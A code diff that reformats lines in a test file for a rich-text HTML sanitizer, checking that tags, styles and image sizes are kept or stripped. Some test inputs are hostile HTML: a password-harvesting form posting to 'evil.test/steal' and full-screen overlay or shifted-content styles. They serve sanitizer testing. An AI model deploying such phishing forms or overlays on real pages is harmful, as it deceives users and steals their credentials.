@@ -4,7 +4,9 @@ import { formatRichText } from './richtext'
 
 describe('formatRichText', () => {
   it('keeps the server’s markup and fits pictures to the width', () => {
-    const out = formatRichText('<h2>第一条</h2><p style="color:red">内容<strong>加粗</strong></p><img src="https://x.test/a.png" width="1200" height="800" style="border:0">')
+    const out = formatRichText(
+      '<h2>第一条</h2><p style="color:red">内容<strong>加粗</strong></p><img src="https://x.test/a.png" width="1200" height="800" style="border:0">',
+    )
     expect(out).toContain('<h2>第一条</h2>')
     expect(out).toContain('<p style="color:red">内容<strong>加粗</strong></p>')
     expect(out).toContain('<img src="https://x.test/a.png" style="border:0;max-width:100%;height:auto;display:block;">')
@@ -27,7 +29,10 @@ describe('formatRichText', () => {
       '<form action="https://evil.test/steal"><label>密码</label><input type="password" name="pw"><textarea></textarea><select><option>1</option></select><button>登录</button></form><p>b</p>',
       '<label>密码</label><p>b</p>',
     ],
-    ['<div style="position:fixed;inset:0;z-index:9999;background:red">盖住</div>', '<div style="inset: 0; background: red;">盖住</div>'],
+    [
+      '<div style="position:fixed;inset:0;z-index:9999;background:red">盖住</div>',
+      '<div style="inset: 0; background: red;">盖住</div>',
+    ],
     ['<p style="margin-top:-500px;color:red">上移</p>', '<p style="color: red;">上移</p>'],
     ['<p style="margin:-20px 0">上移</p>', '<p>上移</p>'],
     ['<p style="position:absolute">x</p>', '<p>x</p>'],
